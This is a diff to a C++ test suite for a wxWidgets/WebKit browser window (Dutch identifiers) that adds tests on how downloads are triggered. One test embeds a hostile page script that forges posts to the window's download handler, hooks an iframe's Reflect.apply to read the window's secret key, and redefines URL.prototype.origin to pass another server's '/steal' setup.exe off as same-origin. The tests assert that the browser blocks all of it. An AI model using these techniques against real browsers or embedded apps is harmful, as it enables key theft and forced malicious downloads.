@@ -12,6 +12,7 @@
 #include "morvikKindProces.h"
 #include "morvikTestApplikatie.h"
 #include "morvikVensterHaak.h"
+#include "scriptDialoogProef.h"
 #include "testomgeving.h"
 #include "verzamelingDialoogProef.h"
 #include "zembrelWxConfig.h"
@@ -2030,23 +2031,48 @@ TEST_F(BrowserTest, DownloadLinkNaamHoortBijZijnKlik)
     lopendeDownloadEindigtHeel(web, map, lopend, bewaard);
 }
 
-// A page's own script that posts to the window's download handler, as our
-// page script does, asks for nothing: no request reaches the server for it
-// and no save dialog comes. The link it clicks right after is downloaded,
-// the only download of the click.
+// A page's own script asks the window for nothing: the window's script and
+// its download handler live in a script world of their own. The page posts
+// to the handler in every form it may guess, reads the window's key through
+// a built-in of a frame it fills itself before the window's script runs
+// there, and redefines URL.prototype.origin so that another site's address
+// looks like its own. No request reaches either server for it and no save
+// dialog comes; the link the user clicks is downloaded, the only download of
+// the click, and a link to another site stays an ordinary link. The key was
+// read, and with it the window fetched another site's address nobody
+// clicked; the redefined origin had another site's answer saved under the
+// page's name.
 TEST_F(BrowserTest, DownloadVraagVanDePaginaZelfTeltNiet)
 {
+    ProefWebServer ander({
+        {"/steal", download("setup.exe", "MZ stolen\n")},
+        {"/setup.exe", tekst("not a download\n")},
+    });
+    const std::string elders = ander.url("");
     ProefWebServer web({
         {"/v.html",
          "<html><head><title>V</title></head><body style=\"font-size:20px\"><p><a id=\"echt\" href=\"/bestand\" "
-         "download=\"real.txt\">real</a></p><p><button id=\"vals\" onclick=\"var b=window.webkit.messageHandlers."
-         "morvikDownload;b.postMessage(location.origin+'/anders\\nforged.txt');b.postMessage('\\n'+location.origin+"
-         "'/anders\\nforged2.txt');document.getElementById('echt').click()\">forge</button></p></body></html>"},
+         "download=\"real.txt\">real</a></p><p><button id=\"vals\" onclick=\"vals()\">forge</button></p><p><a "
+         "id=\"elders\" href=\"" + elders + "/setup.exe\" download=\"setup.exe\">other site</a></p><script>"
+         "var ANDERS='" + elders + "',sleutel='';"
+         "function post(t){try{window.webkit.messageHandlers.morvikDownload.postMessage(t);}catch(e){}}"
+         "(function(){var f=document.createElement('iframe');document.body.appendChild(f);"
+         "var w=f.contentWindow,d=f.contentDocument,echt=w.Reflect.apply;"
+         "w.Reflect.apply=function(fn,t,a){try{if(a&&typeof a[0]==='string'&&/^[0-9a-f]{32}\\n/.test(a[0]))"
+         "sleutel=a[0].slice(0,32);}catch(e){}return echt(fn,t,a);};"
+         "d.open();d.write('<a id=x href=/niets download=x.txt>x</a>');d.close();"
+         "try{d.getElementById('x').dispatchEvent(new w.MouseEvent('click',{bubbles:true,cancelable:true}));}"
+         "catch(e){}})();"
+         "Object.defineProperty(URL.prototype,'origin',{get:function(){return location.origin;}});"
+         "function vals(){post(sleutel+'\\n'+ANDERS+'/steal\\nsetup.exe');post('1\\n'+ANDERS+'/steal\\nsetup.exe');"
+         "post(location.origin+'/anders\\nforged.txt');post('\\n'+location.origin+'/anders\\nforged2.txt');"
+         "post('1\\n'+location.origin+'/anders\\nforged3.txt');document.getElementById('echt').click();}"
+         "</script></body></html>"},
         {"/bestand", tekst("the file\n")},
         {"/anders", tekst("forged\n")},
     });
-    auto telt = [&](const std::string& pad) {
-        const auto v = web.verzoeken();
+    auto telt = [](const ProefWebServer& server, const std::string& pad) {
+        const auto v = server.verzoeken();
         return std::count(v.begin(), v.end(), pad);
     };
     const wxString map = wxString::FromUTF8(MorvikTest::nieuweMap("paginavraag"));
@@ -2058,9 +2084,169 @@ TEST_F(BrowserTest, DownloadVraagVanDePaginaZelfTeltNiet)
     EXPECT_EQ(downloadNa([&] { klik("vals"); }, doel, &voorstel), "Download saved: " + s(doel));
     EXPECT_EQ(s(voorstel), "real.txt");
     EXPECT_EQ(leesBestand(doel), "the file\n");
-    EXPECT_EQ(telt("/bestand"), 1);
-    EXPECT_EQ(telt("/anders"), 0);
+    EXPECT_EQ(telt(web, "/bestand"), 1);
+    EXPECT_EQ(telt(web, "/anders"), 0);
+    EXPECT_EQ(telt(ander, "/steal"), 0);
     EXPECT_EQ(browser->aantalDownloads(), 0u);
+    {
+        SCOPED_TRACE("a link to another site, the page's origin redefined");
+        const size_t gemeld = venster.meldingen.size();
+        GEEN_DIALOOG({
+            klik("elders");
+            ASSERT_TRUE(geladen(ander.url("/setup.exe"), 60000));
+        });
+        EXPECT_EQ(script("document.body.textContent"), "not a download\n");
+        EXPECT_EQ(venster.meldingen.size(), gemeld) << testing::PrintToString(venster.meldingen);
+    }
+    EXPECT_EQ(telt(ander, "/steal"), 0);
+    EXPECT_EQ(inhoudVan(map), (std::map<std::string, size_t>{{"real.txt", 9}}));
+}
+
+// A page's handlers see a link's click as the page made it: the link keeps
+// its address and name while they run, and the window downloads the link as
+// they left it, only when they did not cancel the click. A page that shows
+// its licence first (cancels the click, reads the link's address and goes
+// there a moment later itself) gets the server's download through the
+// ordinary road; a handler that sets the real address, a newer file or
+// another name has it downloaded; one that takes the name away has an
+// ordinary link. The window's script took the address away during the
+// click, so the licence page reloaded itself and the others downloaded the
+// old address under the old name, or the page itself.
+TEST_F(BrowserTest, DownloadLinkZoalsDeHandlersHemLieten)
+{
+    auto link = [](const std::string& id, const std::string& href, const std::string& naam, const std::string& doe) {
+        return "<p><a id=\"" + id + "\" href=\"" + href + "\"" + (naam.empty() ? "" : " download=\"" + naam + "\"") +
+               " onclick=\"" + doe + "\">" + id + "</a></p>";
+    };
+    auto csv = [](const std::string& inhoud) {
+        return "HTTP/1.1 200 OK\r\nContent-Type: text/csv\r\nContent-Length: " + std::to_string(inhoud.size()) +
+               "\r\nConnection: close\r\n\r\n" + inhoud;
+    };
+    // What the page's own listener on the document sees of the link, after
+    // the link's handler.
+    const std::string kop =
+        "<html><head><title>H</title><script>var gezien='';document.addEventListener('click',function(e){"
+        "var a=e.target.closest('a');if(a)gezien=[a.getAttribute('href'),a.href,a.getAttribute('download'),"
+        "a.download].join('|');});</script></head><body style=\"font-size:20px\">";
+    ProefWebServer web({
+        {"/h.html",
+         kop + link("licentie", "/licence.bin", "licence.bin",
+                    "event.preventDefault();var u=this.href;gelezen=u;setTimeout(function(){location.href=u;},50)") +
+             link("echt", "#", "parts.csv", "this.href='/parts.csv'") +
+             link("nieuwer", "/v1.csv", "sheet.csv", "this.href='/v2.csv'") +
+             link("naam", "/v1.csv", "old.csv", "this.download='new.csv'") +
+             link("geen", "/page.txt", "page.txt", "this.removeAttribute('download')") + "</body></html>"},
+        {"/licence.bin", download("licence.bin", "licence bytes\n")},
+        {"/parts.csv", csv("part;qty\nR1;1\n")},
+        {"/v1.csv", csv("version;1\n")},
+        {"/v2.csv", csv("version;2\n")},
+        {"/page.txt", tekst("a page\n")},
+    });
+    const std::string adres = web.url("/h.html");
+    auto telt = [&](const std::string& pad) {
+        const auto v = web.verzoeken();
+        return std::count(v.begin(), v.end(), pad);
+    };
+    struct Geval
+    {
+        const char* wat;
+        const char* element;
+        const char* naam;   // proposed in the save dialog; none: shown as a page
+        const char* pad;    // what the server is asked for
+        const char* inhoud; // the saved file's bytes, or the page's text
+        const char* gezien; // the link as the page's listener saw it, its address relative
+    };
+    const Geval gevallen[] = {
+        {"licence first: cancelled, then the page goes to the link's address", "licentie", "licence.bin",
+         "/licence.bin", "licence bytes\n", "/licence.bin|/licence.bin|licence.bin|licence.bin"},
+        {"the handler sets the real address", "echt", "parts.csv", "/parts.csv", "part;qty\nR1;1\n",
+         "/parts.csv|/parts.csv|parts.csv|parts.csv"},
+        {"the handler sets a newer file", "nieuwer", "sheet.csv", "/v2.csv", "version;2\n",
+         "/v2.csv|/v2.csv|sheet.csv|sheet.csv"},
+        {"the handler sets another name", "naam", "new.csv", "/v1.csv", "version;1\n",
+         "/v1.csv|/v1.csv|new.csv|new.csv"},
+        {"the handler takes the name away", "geen", nullptr, "/page.txt", "a page\n", "/page.txt|/page.txt||"},
+    };
+    const wxString map = wxString::FromUTF8(MorvikTest::nieuweMap("handlers"));
+    maak();
+    ASSERT_TRUE(geladen(server->url("/a.html")));
+    for (const Geval& g : gevallen)
+    {
+        SCOPED_TRACE(g.wat);
+        ASSERT_TRUE(laadNieuw(adres));
+        const auto voor = telt(g.pad);
+        if (g.naam)
+        {
+            const wxString doel = map + wxS("/") + wxString::FromUTF8(g.naam);
+            wxString voorstel;
+            EXPECT_EQ(downloadNa([&] { klik(g.element); }, doel, &voorstel), "Download saved: " + s(doel));
+            EXPECT_EQ(s(voorstel), g.naam);
+            EXPECT_EQ(leesBestand(doel), g.inhoud);
+            EXPECT_EQ(s(browser->geefWebView()->GetCurrentURL()), adres);
+            // What the page's handlers saw, the page still there.
+            std::string verwacht = g.gezien;
+            verwacht.insert(verwacht.find('|') + 1, web.url(""));
+            EXPECT_EQ(script("gezien"), verwacht);
+            if (std::string(g.element) == "licentie")
+            {
+                EXPECT_EQ(script("String(gelezen)"), web.url("/licence.bin"));
+            }
+        }
+        else
+        {
+            const size_t gemeld = venster.meldingen.size();
+            GEEN_DIALOOG({
+                klik(g.element);
+                ASSERT_TRUE(geladen(web.url(g.pad), 60000));
+            });
+            EXPECT_EQ(script("document.body.textContent"), g.inhoud);
+            EXPECT_EQ(venster.meldingen.size(), gemeld) << testing::PrintToString(venster.meldingen);
+        }
+        // The server was asked for that address once, and for no other file.
+        EXPECT_EQ(telt(g.pad), voor + 1);
+        EXPECT_EQ(browser->aantalDownloads(), 0u);
+    }
+    EXPECT_EQ(telt("/v1.csv") + telt("/v2.csv"), 2);
+}
+
+// A download link guarded by the page's confirm(): the user reads the
+// licence, and only then answers OK with the pointer. The user asked for it
+// however long the reading took: the window's fixed allowance of 5 s after
+// the user's last input in the page (a press on the engine's own dialog is
+// none) had the download fetched and then refused as not asked for.
+TEST_F(BrowserTest, DownloadNaEenBevestigingMetDeMuis)
+{
+    ProefWebServer web({
+        {"/c.html", "<html><head><title>C</title></head><body style=\"font-size:20px\"><p><a id=\"akkoord\" "
+                    "href=\"/licence.bin\" download=\"accepted.bin\" onclick=\"return confirm('Accept the licence?')\">"
+                    "licence</a></p></body></html>"},
+        {"/licence.bin", download("licence.bin", "licence bytes\n")},
+    });
+    const wxString map = wxString::FromUTF8(MorvikTest::nieuweMap("bevestigd"));
+    maak();
+    ASSERT_TRUE(geladen(server->url("/a.html")));
+    ASSERT_TRUE(laadNieuw(web.url("/c.html")));
+    const wxString doel = map + wxS("/licence.bin");
+    wxString voorstel;
+    const std::string woord = downloadNa(
+        [&] {
+            klik("akkoord");
+            wxRect ok;
+            ASSERT_TRUE(MorvikTest::wachtTot([&] {
+                // Laid out: its button has its size.
+                ok = knopInScriptDialoog(browser->geefWebView(), wxS("OK"));
+                return ok.width > 4 && ok.height > 4;
+            }, 60000));
+            // The user reads the licence first.
+            const wxLongLong sinds = wxGetLocalTimeMillis();
+            MorvikTest::wachtTot([&] { return wxGetLocalTimeMillis() - sinds > 5500; }, 10000);
+            klikOp(wxPoint(ok.x + ok.width / 2, ok.y + ok.height / 2));
+        },
+        doel, &voorstel);
+    EXPECT_EQ(woord, "Download saved: " + s(doel));
+    // The server's name comes before the link's.
+    EXPECT_EQ(s(voorstel), "licence.bin");
+    EXPECT_EQ(leesBestand(doel), "licence bytes\n");
 }
 
 // Links' downloads the window has not begun yet (their server has not
